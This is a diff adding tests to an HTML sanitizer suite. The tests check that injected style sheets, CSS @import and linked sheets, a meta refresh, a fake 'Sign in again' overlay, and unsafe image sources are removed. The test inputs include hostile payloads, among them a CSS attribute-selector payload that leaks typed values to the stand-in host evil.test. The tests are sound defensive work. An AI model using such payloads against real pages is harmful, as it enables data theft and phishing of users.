@@ -46,6 +46,54 @@ describe('sanitizeHtml', () => {
     }
   });
 
+  // Style reaches the whole page: it can hide the app, fetch foreign CSS, read typed values through attribute
+  // selectors, or lay a fake screen over the app.
+  it.each([
+    ['a style sheet after the first content', '<p>Flat 20% off</p><style>body{display:none}</style>'],
+    ['a style sheet that imports another', '<b>x</b><style>@import url(https://evil.test/a.css);</style>'],
+    [
+      'a selector that reads what is typed',
+      '<i>x</i><style>input[value^="98"]{background:url(https://evil.test/98)}</style>',
+    ],
+    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:99;background:#fff">Sign in again</div>'],
+    ['a style in svg', '<svg><style>body{display:none}</style><circle r="1" style="fill:red"/></svg>'],
+    ['a linked style sheet', '<p>x</p><link rel="stylesheet" href="https://evil.test/a.css">'],
+    ['a refresh to another page', '<p>x</p><meta http-equiv="refresh" content="0;url=https://evil.test">'],
+  ])('removes %s and keeps the text', (_, html) => {
+    const root = parse(html);
+    expect(root.querySelector('style, link, meta')).toBeNull();
+    expect(root.querySelector('[style]')).toBeNull();
+    expect(root.innerHTML).not.toMatch(/evil\.test|display:\s*none/);
+  });
+
+  it('keeps the text of a styled element', () => {
+    expect(parse('<p style="color:red">Flat <b style="font-size:40px">20%</b> off</p>').innerHTML).toBe(
+      '<p>Flat <b>20%</b> off</p>',
+    );
+  });
+
+  it.each([
+    ['https', '<img src="https://cdn.test/a.png">', 'https://cdn.test/a.png'],
+    ['http', '<img src="http://cdn.test/a.png">', 'http://cdn.test/a.png'],
+    ['data', '<img src="data:image/svg+xml,<svg/>">', null],
+    ['an app path', '<img src="/online-ag/api/logout">', null],
+    ['a relative path', '<img src="a.png">', null],
+    ['mailto', '<img src="mailto:a@b.test">', null],
+  ])('keeps a picture over http(s) only: %s', (_, html, src) => {
+    const picture = parse(html).querySelector('img') as HTMLImageElement;
+    expect(picture.getAttribute('src')).toBe(src);
+  });
+
+  it('loads nothing else from a page path, a data address or a picture set', () => {
+    const root = parse(
+      '<img src="https://cdn.test/a.png" srcset="/a.png 2x"><video poster="/p.png" src="data:video/mp4,x"></video>' +
+        '<table background="/bg.png"><tr><td>x</td></tr></table><svg><image href="/i.png"></image></svg>',
+    );
+    expect(root.querySelector('[srcset], [poster], [background], image[href]')).toBeNull();
+    expect(root.querySelector('video')?.hasAttribute('src')).toBe(false);
+    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://cdn.test/a.png');
+  });
+
   it.each([
     ['an ftp link', '<a href="ftp://files.test/a">x</a>'],
     ['an sms link', '<a href="sms:12345">x</a>'],
